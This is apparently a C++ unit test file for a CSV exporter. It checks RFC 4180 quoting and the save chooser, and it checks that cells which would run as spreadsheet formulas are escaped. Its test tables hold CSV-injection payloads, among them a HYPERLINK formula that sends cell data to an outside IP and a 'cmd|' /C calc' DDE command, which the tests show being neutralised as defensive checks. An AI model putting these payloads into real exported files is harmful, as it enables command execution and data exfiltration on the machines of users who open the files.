// The CSV writer checked byte for byte and read back by a strict RFC 4180 reader, and its save
// chooser answered by scripted dialogs.
#include "console/shell/export_to_csv.h"

#include <gtest/gtest.h>

#include <QTemporaryDir>

#include <filesystem>
#include <fstream>
#include <sstream>
#include <stdexcept>

#include "platform/oleaut/utf8.h"
#include "platform/ui/scripted_dialogs.h"

namespace orvane {
namespace {

std::string readBytes(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream bytes;
  bytes << in.rdbuf();
  return bytes.str();
}

// RFC 4180 to the letter: records end with CR LF, fields are either plain (no quote, comma, CR
// or LF) or quoted (inner quotes doubled); anything else is an error.
std::vector<std::vector<std::string>> readStrictCsv(const std::string& text) {
  std::vector<std::vector<std::string>> records;
  std::vector<std::string> record;
  std::size_t i = 0;
  while (i < text.size()) {
    std::string field;
    if (text[i] == '"') {
      ++i;
      for (;;) {
        if (i >= text.size()) throw std::runtime_error("unterminated quoted field");
        if (text[i] == '"') {
          if (i + 1 < text.size() && text[i + 1] == '"') {
            field += '"';
            i += 2;
            continue;
          }
          ++i;
          break;
        }
        field += text[i++];
      }
    } else {
      while (i < text.size() && text[i] != ',' && text[i] != '\r' && text[i] != '\n') {
        if (text[i] == '"') throw std::runtime_error("quote inside a plain field");
        field += text[i++];
      }
    }
    record.push_back(field);
    if (i < text.size() && text[i] == ',') {
      ++i;
      continue;
    }
    if (text.compare(i, 2, "\r\n") != 0) throw std::runtime_error("record not ended by CR LF");
    i += 2;
    records.push_back(std::move(record));
    record.clear();
  }
  return records;
}

class CsvExport : public ::testing::Test {
 protected:
  std::wstring path(const char* name) const { return fromUtf8(dir.filePath(name).toStdString()); }
  QTemporaryDir dir;
  ScriptedDialogs dialogs;
  ScopedUserDialogs scope{dialogs};
};

TEST_F(CsvExport, CellsAreQuotedOnlyWhenTheyMustBeAndReadBackUnchanged) {
  struct Case {
    std::wstring cell;
    std::string bytes;
  };
  const std::vector<Case> cases = {
      {L"x,y", "\"x,y\""},
      {L"say \"hi\"", "\"say \"\"hi\"\"\""},
      {L"two\r\nlines", "\"two\r\nlines\""},
      {L"line\nfeed", "\"line\nfeed\""},
      {L"-", "-"},
      {L"3.5", "\"3.5\""},
      {L"35", "35"},
      {L"10.0.0.1", "\"10.0.0.1\""},
      {L"", ""},
      {L"Zürich \u65e5", "Z\xc3\xbcrich \xe6\x97\xa5"},
  };
  for (const Case& c : cases) EXPECT_EQ(csvField(c.cell), c.bytes) << toUtf8(c.cell);

  std::vector<std::wstring> row;
  for (const Case& c : cases) row.push_back(c.cell);
  std::vector<std::wstring> header(row.size(), L"h");
  Export2Csv csv;
  ASSERT_TRUE(csv.open(path("cells.csv"), 1, header, L","));
  ASSERT_TRUE(csv.writeRow(0, row));
  csv.close();

  const auto records = readStrictCsv(readBytes(dir.filePath("cells.csv").toStdString()));
  ASSERT_EQ(records.size(), 2u);
  ASSERT_EQ(records[1].size(), cases.size());
  for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(records[1][i], toUtf8(cases[i].cell));
}

// A spreadsheet runs a cell that starts with '=', '+', '-', '@', TAB or CR: such a text cell
// gets an apostrophe, which the spreadsheet reads as "this is text"; numbers and the export's
// own "-" for a missing value are no formula and stay as they are.
TEST_F(CsvExport, ACellASpreadsheetWouldRunIsWrittenAsTextAndNumbersStayNumbers) {
  struct Case {
    std::wstring cell;
    std::string bytes;
  };
  const std::vector<Case> cases = {
      {L"=1+2", "'=1+2"},
      {L"=HYPERLINK(\"http://203.0.113.9/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://203.0.113.9/?\"\"&A1,\"\"open\"\")\""},
      {L"+cmd|' /C calc'!A0", "\"'+cmd|' /C calc'!A0\""},
      {L"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
      {L"@SUM(1+9)", "'@SUM(1+9)"},
      {L"\t=1+2", "\"'\t'=1+2\""},
      {L"\r=1+2", "\"'\r'=1+2\""},
      {L"- 5", "'- 5"},
      {L"-1e", "'-1e"},
      {L"+", "'+"},
      {L"-12", "-12"},
      {L"+7", "+7"},
      {L"-3.5", "\"-3.5\""},
      {L"-0,25", "\"-0,25\""},
      {L"-1.5E-7", "\"-1.5E-7\""},
      {L"-", "-"},
      {L" =1+2", " =1+2"},
      {L"a=b", "a=b"},
  };
  for (const Case& c : cases) EXPECT_EQ(csvField(c.cell), c.bytes) << toUtf8(c.cell);
}

// A cell, the separator of its file, and the bytes it is written as.
struct SeparatedCell {
  std::wstring cell;
  std::wstring separator;
  std::string bytes;
};

void expectFields(const std::vector<SeparatedCell>& cases) {
  for (const SeparatedCell& c : cases) EXPECT_EQ(csvField(c.cell, c.separator), c.bytes) << toUtf8(c.cell);
}

// A field holding the separator, ',', ';', TAB, '|', a quote, CR or LF is quoted whatever
// separator the file uses, and a formula's apostrophes go inside the quotes.
TEST_F(CsvExport, ACellHoldingASeparatorOrALineBreakIsQuotedWithItsApostropheInside) {
  expectFields({
      {L"x;=1+1", L",", "\"x;'=1+1\""},
      {L"x\t=1+1", L",", "\"x\t'=1+1\""},
      {L"x,=1+1", L";", "\"x,'=1+1\""},
      {L"x\r=1+1", L",", "\"x\r'=1+1\""},
      {L"x\n=1+1", L"\t", "\"x\n'=1+1\""},
      {L"x\"=1+1", L",", "\"x\"\"=1+1\""},
      {L"x|=1+1", L"|", "\"x|'=1+1\""},
      {L"x|y", L",", "\"x|y\""},
      {L"=1;2", L",", "\"'=1;2\""},
      {L"+1\t2", L";", "\"'+1\t2\""},
      {L"@x\ny", L",", "\"'@x\ny\""},
      {L"-x;y", L"\t", "\"'-x;y\""},
  });
}

// A part of a cell after a character a spreadsheet may split on (',', ';', TAB, '|', CR, LF)
// that would start a formula gets an apostrophe as a whole cell does, its leading quotation
// marks aside; numbers there stay numbers.
TEST_F(CsvExport, APartAfterAnySplitCharacterThatWouldRunGetsAnApostrophe) {
  expectFields({
      {L"a;=1+1;b", L",", "\"a;'=1+1;b\""},
      {L"a,=1+1", L";", "\"a,'=1+1\""},
      {L"a\t@SUM(1)", L",", "\"a\t'@SUM(1)\""},
      {L"a|+cmd|' /C calc'!A0", L",", "\"a|'+cmd|' /C calc'!A0\""},
      {L"a\n-2+3", L",", "\"a\n'-2+3\""},
      {L"a\r\n=1", L"\t", "\"a\r\n'=1\""},
      {L"a;\"=1\"", L",", "\"a;'\"\"=1\"\"\""},
      {L"=1;=2", L",", "\"'=1;'=2\""},
      {L"a;;=1", L",", "\"a;;'=1\""},
      {L"x;-1;y,=2", L",", "\"x;-1;y,'=2\""},
      {L"x;-1,=2", L",", "\"x;'-1,'=2\""},
      {L"a;-12", L",", "\"a;-12\""},
      {L"-1,-1", L";", "\"'-1,-1\""},
      {L"1,-1", L";", "\"1,-1\""},
      {L"a;-0,25", L"|", "\"a;-0,25\""},
      {L"a;-", L",", "\"a;-\""},
      {L"a; =1", L",", "\"a; =1\""},
      {L"a;b=1", L",", "\"a;b=1\""},
      {L"a=b;c", L",", "\"a=b;c\""},
  });
}

// The cells a spreadsheet makes of the file when it splits lines into cells on splitter:
// quotation marks open a quoted stretch only at a cell's start (a doubled one inside stands for
// one), elsewhere they are text, as RFC 4180 readers and spreadsheets take them.
std::vector<std::string> cellsSplitOn(const std::string& text, char splitter) {
  std::vector<std::string> cells(1);
  bool quoted = false;
  bool atStart = true;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        cells.back() += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        cells.back() += c;
      }
    } else if (c == '"' && atStart) {
      quoted = true;
      atStart = false;
    } else if (c == splitter || c == '\n') {
      cells.emplace_back();
      atStart = true;
    } else if (c != '\r') {
      cells.back() += c;
      atStart = false;
    }
  }
  return cells;
}

// A cell a spreadsheet would run: one starting with '=' or '@', or with '+' or '-' followed by
// more than a number (a number directly followed by a quotation mark is no formula either).
bool runs(const std::string& cell) {
  if (cell.empty() || std::string_view("=+-@").find(cell.front()) == std::string_view::npos) return false;
  if (cell.front() != '-' && cell.front() != '+') return true;
  std::size_t i = 1;
  while (i < cell.size() && ((cell[i] >= '0' && cell[i] <= '9') || cell[i] == '.' || cell[i] == ',')) ++i;
  return i == 1 || (i < cell.size() && cell[i] != '"');
}

// The file is opened by a spreadsheet that splits on ',', ';', TAB or '|': whichever it is, no
// cell of event data comes out as a formula, and the file stays RFC 4180.
TEST_F(CsvExport, NoSplitOfTheFileMakesAFormulaCell) {
  const std::vector<std::wstring> row = {L"x;=1+1",       L"x\t=1+1",  L"x,=1+1", L"y\n=1+1", L"y\r\n@SUM(1)",
                                         L"\"q\";+1",      L"=2;=3",    L"-1",     L"a;=1+1;b", L"a|-2+3|c",
                                         L"x;\"=HYPERLINK(\"\"u\"\")\"", L"x;-1,=2", L"a;-12",  L"-1,-1"};
  for (const std::wstring separator : {L",", L";", L"\t", L"|"}) {
    SCOPED_TRACE(toUtf8(separator));
    Export2Csv csv;
    ASSERT_TRUE(csv.open(path("split.csv"), 1, std::vector<std::wstring>(row.size(), L"h"), separator));
    ASSERT_TRUE(csv.writeRow(0, row));
    csv.close();
    const std::string text = readBytes(dir.filePath("split.csv").toStdString());
    for (const char splitter : {',', ';', '\t', '|'})
      for (const std::string& cell : cellsSplitOn(text, splitter))
        EXPECT_FALSE(runs(cell)) << "split on " << int(splitter) << ": " << cell;
    EXPECT_EQ(cellsSplitOn(text, toUtf8(separator)[0]).size(), 2 * row.size() + 1)
        << "the header, the row, and the empty last line";
    if (separator == L",") {
      EXPECT_NO_THROW(readStrictCsv(text));
    }
  }
}

TEST_F(CsvExport, FileHasHeaderThenRowsEachEndedByCrLfWithoutByteOrderMark) {
  Export2Csv csv;
  ASSERT_TRUE(csv.open(path("out.csv"), 2, {L"A", L"B", L"C"}, L","));
  EXPECT_TRUE(csv.writeRow(0, {L"10.0.0.1", L"x,y", L"plain"}));
  EXPECT_TRUE(csv.writeRow(1, {L"", L"", L""}));
  csv.close();
  EXPECT_EQ(readBytes(dir.filePath("out.csv").toStdString()),
            "A,B,C\r\n\"10.0.0.1\",\"x,y\",plain\r\n,,\r\n");
  EXPECT_TRUE(dialogs.shown.empty());
}

TEST_F(CsvExport, ExistingFileIsReplacedAndAnotherSeparatorIsWrittenAsGiven) {
  { std::ofstream(dir.filePath("old.csv").toStdString()) << "a much longer old content\n"; }
  Export2Csv csv;
  ASSERT_TRUE(csv.open(path("old.csv"), 1, {L"A", L"B"}, L";"));
  csv.writeRow(0, {L"a;b", L"c|d"});
  csv.close();
  EXPECT_EQ(readBytes(dir.filePath("old.csv").toStdString()), "A;B\r\n\"a;b\";\"c|d\"\r\n");
}

TEST_F(CsvExport, CancelledChooserOpensNothingAndCreatesNoFile) {
  Export2Csv csv;
  dialogs.paths.push_back(std::nullopt);
  EXPECT_FALSE(csv.open(L"", 1, {L"A"}, L","));
  EXPECT_FALSE(csv.writeRow(0, {L"x"}));
  ASSERT_EQ(dialogs.shown.size(), 1u);
  EXPECT_EQ(dialogs.shown[0].kind, ScriptedDialogs::Shown::Kind::SaveFile);
  EXPECT_TRUE(csv.fileName().empty());
  EXPECT_TRUE(std::filesystem::is_empty(dir.path().toStdString()));
}

TEST_F(CsvExport, ChooserAddsCsvToABareNameAndCloseForgetsTheName) {
  Export2Csv csv;
  // The chooser adds the suffix before it asks about replacing a file; the export writes to
  // exactly the file the user was asked about.
  dialogs.paths.push_back(path("report.csv"));
  ASSERT_TRUE(csv.open(L"", 0, {L"A"}, L","));
  EXPECT_EQ(dialogs.shown[0].defaultSuffix, L"csv");
  EXPECT_EQ(csv.fileName(), path("report.csv"));
  csv.close();
  EXPECT_TRUE(std::filesystem::exists(dir.filePath("report.csv").toStdString()));
  EXPECT_TRUE(csv.fileName().empty());
  // The next open without a name asks again.
  dialogs.paths.push_back(std::nullopt);
  EXPECT_FALSE(csv.open(L"", 0, {L"A"}, L","));
  EXPECT_EQ(dialogs.shown.size(), 2u);
}

TEST_F(CsvExport, ChosenNameIsNeverChangedAfterTheChooser) {
  Export2Csv csv;
  dialogs.paths.push_back(path("report"));  // "All files" and a bare name: the user's choice
  ASSERT_TRUE(csv.open(L"", 0, {L"A"}, L","));
  EXPECT_EQ(csv.fileName(), path("report"));
  csv.close();
  EXPECT_FALSE(std::filesystem::exists(dir.filePath("report.csv").toStdString()));
}

TEST_F(CsvExport, FileThatCannotBeCreatedFailsOpenWithoutThrowing) {
  Export2Csv csv;
  EXPECT_FALSE(csv.open(path("no-such-folder/out.csv"), 0, {L"A"}, L","));
  EXPECT_FALSE(csv.writeRow(0, {L"x"}));
}

}  // namespace
}  // namespace orvane
